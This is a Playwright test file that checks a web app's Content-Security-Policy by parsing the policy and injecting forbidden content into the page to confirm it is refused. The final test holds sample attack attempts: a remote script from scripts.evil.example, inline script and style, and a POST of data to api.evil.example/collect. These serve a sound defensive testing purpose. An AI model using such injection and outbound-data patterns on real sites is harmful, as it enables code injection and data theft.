/*
 * Holds the page to its Content-Security-Policy in three ways: the text of the meta tag is parsed
 * and compared, the splash is drawn with the app's script held back, and forbidden elements and
 * connections are tried from inside the page. Refusals are gathered in the page by a listener and
 * read back later, while requests to other hosts are gathered in the test process by a route. Both
 * recorders must be set up before the page is opened, or they miss what happens during the load.
 */
import type { Page } from '@playwright/test';
import { appUrl, expect, openApp, test } from './support/fixtures';

// These journeys make the page try what its policy refuses; every other journey fails on a refusal.
test.use({ expectedPolicyViolations: /./ });

/** Records the directives the page's policy enforces, from the first byte of the page on. */
async function recordRefusals(page: Page): Promise<() => Promise<string[]>> {
  // An init script runs in each new document before the page's own scripts, so the list starts
  // empty again with every navigation.
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { refusals: string[] }).refusals = seen;
    document.addEventListener('securitypolicyviolation', (e) => seen.push(`${e.effectiveDirective} ${e.blockedURI}`));
  });
  // Hands back a reader instead of the list, because refusals keep arriving: each call fetches the
  // array as it stands at that moment.
  return () => page.evaluate(() => (window as unknown as { refusals: string[] }).refusals);
}

/** Requests that left this machine: none may, whatever the page tries. */
async function outsideRequests(page: Page): Promise<string[]> {
  const outside: string[] = [];
  // The address must be followed by a colon or a slash, so a longer host name that merely begins
  // with the same digits is still caught and aborted.
  await page.route(/^(?!https?:\/\/127\.0\.0\.1[:/])/, (route) => {
    outside.push(route.request().url());
    return route.abort();
  });
  return outside;
}

test('the page names its own scripts and styles only, and no wildcard', async ({ page }) => {
  await openApp(page);
  const policy = (await page.locator('head > meta[http-equiv="Content-Security-Policy"]').getAttribute('content')) ?? '';
  // Each directive becomes a name with its list of sources: "object-src 'none'" ends up as the key
  // object-src with ["'none'"].
  const directives = new Map(policy.split(';').map((d) => d.trim().split(/\s+/)).map(([name, ...sources]) => [name, sources]));
  expect(directives.get('script-src')).toEqual(["'self'"]);
  expect(directives.get('style-src')).toEqual(["'self'", expect.stringMatching(/^'sha256-[A-Za-z0-9+/]+=*'$/)]);
  expect(directives.get('object-src')).toEqual(["'none'"]);
  expect(policy).not.toMatch(/\*|unsafe-|http:|https:(?!\/\/)/);
  // The policy comes before anything it governs.
  expect(await page.evaluate(() => document.head.firstElementChild?.nextElementSibling?.getAttribute('http-equiv'))).toBe('Content-Security-Policy');
});

test("the page's own splash is drawn under the policy", async ({ page }) => {
  const refusals = await recordRefusals(page);
  // Without its script the app never replaces the first splash.
  await page.route(/\/assets\/index-[\w-]+\.js$/, (route) => route.abort());
  await page.goto(appUrl());
  const splash = page.locator('#root > .first-splash');
  await expect(splash).toBeVisible();
  // Unstyled markup would count as visible too; the computed position and colour show that the
  // styling was applied.
  expect(await splash.evaluate((el) => [getComputedStyle(el).position, getComputedStyle(el).backgroundColor])).toEqual(['fixed', 'rgb(41, 98, 255)']);
  expect(await refusals()).toEqual([]);
});

test('what the page did not bring is refused and goes nowhere', async ({ page }) => {
  const refusals = await recordRefusals(page);
  const outside = await outsideRequests(page);
  await openApp(page);
  await expect(page.locator('[data-page="WalkThroughScreen"]')).toBeVisible();
  // An ordinary start refuses nothing, so the exact list further down holds only what is tried
  // from here on.
  expect(await refusals()).toEqual([]);

  const tried = await page.evaluate(async () => {
    const add = <K extends keyof HTMLElementTagNameMap>(tag: K, set: (el: HTMLElementTagNameMap[K]) => void) => {
      const el = document.createElement(tag);
      set(el);
      document.body.append(el);
    };
    add('script', (el) => (el.textContent = 'window.injected = true'));
    add('script', (el) => (el.src = 'https://scripts.evil.example/x.js'));
    add('style', (el) => (el.textContent = 'body { visibility: hidden }'));
    add('img', (el) => (el.src = 'https://pictures.evil.example/x.png'));
    add('iframe', (el) => (el.src = 'https://frames.evil.example/'));
    const fetched = await fetch('https://api.evil.example/collect', { method: 'POST', body: 'x' }).then(
      () => 'sent',
      () => 'refused',
    );
    const socket = await new Promise<string>((resolve) => {
      const ws = new WebSocket('wss://socket.evil.example/app');
      ws.onerror = () => resolve('refused');
      ws.onopen = () => resolve('open');
    });
    return { ran: (window as unknown as { injected?: boolean }).injected === true, visibility: getComputedStyle(document.body).visibility, fetched, socket };
  });
  expect(tried).toEqual({ ran: false, visibility: 'visible', fetched: 'refused', socket: 'refused' });
  // Refusals are reported as events, hence the polling and the sorting. Outside addresses are cut
  // to one word, and the two connect-src entries are the fetch and the socket.
  await expect
    .poll(async () => (await refusals()).map((r) => r.replace(/ .*evil\.example.*$/, ' outside')).sort())
    .toEqual(['connect-src outside', 'connect-src outside', 'frame-src outside', 'img-src outside', 'script-src-elem inline', 'script-src-elem outside', 'style-src-elem inline']);
  // The route would have noted a request before aborting it, so an empty list means the policy
  // stopped each one earlier.
  expect(outside).toEqual([]);
});
